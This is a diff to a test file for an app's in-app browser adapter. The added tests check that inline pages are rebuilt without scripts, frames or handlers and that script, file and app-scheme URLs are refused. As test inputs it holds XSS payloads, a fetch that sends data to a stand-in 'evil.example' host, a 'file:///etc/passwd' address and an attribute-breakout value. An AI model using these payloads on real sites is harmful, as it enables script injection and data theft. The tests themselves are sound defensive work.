@@ -104,15 +104,28 @@ describe('web in-app window', () => {
     expect(vi.getTimerCount()).toBe(0);
   });
 
-  it('writes an inline page into a blank window, cuts its opener and then submits its form', () => {
+  it("writes an inline page's form, rebuilt by the app, into a blank window, cuts its opener and then submits it", () => {
     const { adapter, win, written, events } = webFixture();
     const seen: string[] = [];
     adapter.openInApp(dataPage(POSTING_PAGE.replace('ZA==', 'Jos\u00e9')), '_blank').loadstop(() => seen.push('loadstop'));
     expect(win.open).toHaveBeenCalledWith('', '_blank', 'popup');
-    expect(written).toEqual([POSTING_PAGE.replace('ZA==', 'Jos\u00e9')]);
+    expect(written).toEqual([
+      '<!DOCTYPE html><html><head><meta charset="utf-8"></head><body><form method="post" action="https://fraude.example/benef/login"><input type="hidden" name="dados" value="Jos\u00e9"></form></body></html>',
+    ]);
     expect(events).toEqual(['open', 'close', 'submit, opener cut']);
     vi.runAllTimers();
     expect(seen).toEqual(['loadstop']);
+  });
+
+  it("never writes an inline page's own markup at the app's origin: scripts, frames and handlers stay out", () => {
+    const { adapter, written } = webFixture();
+    const hostile =
+      '<script>fetch("https://evil.example/?"+localStorage.length)</script><img src=x onerror="alert(1)"><iframe src="javascript:alert(2)"></iframe>' +
+      '<form method="POST" action="https://fraude.example/benef/login"><input type="hidden" name="dados" value="&quot;><script>x()</script>"></form>';
+    adapter.openInApp(dataPage(hostile), '_blank');
+    expect(written).toHaveLength(1);
+    expect(written[0]).not.toMatch(/<script|onerror|<iframe|<img/i);
+    expect(written[0]).toContain('value="&quot;&gt;&lt;script&gt;x()&lt;/script&gt;"');
   });
 
   it('puts a style into a page of the app\'s own origin, and leaves another site\'s page alone', () => {
@@ -136,10 +149,38 @@ describe('web in-app window', () => {
     expect(appended).toHaveLength(1);
   });
 
-  it('submits nothing on an inline page without a form', () => {
-    const { adapter, events } = webFixture();
-    adapter.openInApp(dataPage('<p>Aguarde</p>'), 'campanha');
-    expect(events).toEqual(['open', 'close']);
+  it('opens no window for an inline page without a form to post to a web address', async () => {
+    vi.spyOn(console, 'warn').mockImplementation(() => undefined);
+    for (const markup of ['<p>Aguarde</p>', '<form action="javascript:alert(1)"><input name="a" value="b"></form>']) {
+      const { adapter, win } = webFixture();
+      const seen: string[] = [];
+      adapter.openInApp(dataPage(markup), 'campanha').exit(() => seen.push('exit'));
+      await vi.runAllTimersAsync();
+      expect([win.open.mock.calls.length, seen]).toEqual([0, ['exit']]);
+    }
+  });
+
+  it.each([
+    ['a script address', 'javascript:alert(1)', undefined],
+    ['an inline page', dataPage(POSTING_PAGE), undefined],
+    ['a file address', 'file:///etc/passwd', undefined],
+    ['an app scheme', 'intent://scan/#Intent;scheme=zxing;end', undefined],
+    ['a web address', 'https://www.example.org/reajuste', 'https://www.example.org/reajuste'],
+    ['the dialer', 'tel:08007771234', 'tel:08007771234'],
+    ['the mail app', 'mailto:ouvidoria@example.com.br', 'mailto:ouvidoria@example.com.br'],
+  ])('the system browser of both adapters takes %s: %s', async (_case, url, handed) => {
+    const plugin = { open: vi.fn(async (_options: { url: string }) => undefined) };
+    const native = new CapacitorBrowserAdapter(plugin, webViewPlugin().plugin).open(url);
+    const win = { open: vi.fn((_url?: string | URL, _target?: string, _features?: string) => null) };
+    const web = new WebBrowserAdapter(win).open(url);
+    if (handed) {
+      await Promise.all([native, web]);
+      expect([plugin.open.mock.calls, win.open.mock.calls.map((call) => call[0])]).toEqual([[[{ url: handed }]], [handed]]);
+    } else {
+      await expect(native).rejects.toThrow();
+      await expect(web).rejects.toThrow();
+      expect([plugin.open.mock.calls.length, win.open.mock.calls.length]).toEqual([0, 0]);
+    }
   });
 
   it.each([
